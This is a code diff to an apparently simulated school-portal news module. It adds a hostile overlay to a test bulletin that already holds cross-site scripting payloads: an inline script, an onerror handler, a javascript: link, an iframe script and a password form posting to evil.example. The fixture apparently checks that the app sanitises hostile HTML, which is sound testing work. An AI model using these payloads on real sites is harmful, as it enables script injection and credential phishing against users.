@@ -3,6 +3,7 @@
 // provincial department; 6 an announcement of the parents' association.
 import { format, subDays, subHours } from 'date-fns';
 import { simNow } from '../../core/simClock';
+import { HOSTILE_OVERLAY_HTML } from '../hostileOverlay';
 import type { FileElement, NotifyItem } from './homeRecords';
 import type { StudentResponse } from './records';
 import { classStaff } from './teachers';
@@ -199,6 +200,7 @@ const templates: readonly NewsTemplate[] = [
     title: () => 'Bản tin kiểm tra nội dung',
     body: () =>
       '<p id="hostile-text">Nội dung kiểm tra an toàn.</p><script>window.__pwned = 1</script>' +
+      HOSTILE_OVERLAY_HTML +
       '<img src="x" onerror="window.__pwned = 2"><a href="javascript:window.__pwned = 3">liên kết</a>' +
       '<form action="https://evil.example/"><input name="mat_khau"><button>Gửi</button></form>' +
       '<style>body { display: none }</style><iframe srcdoc="<script>parent.__pwned = 5</script>"></iframe>' +
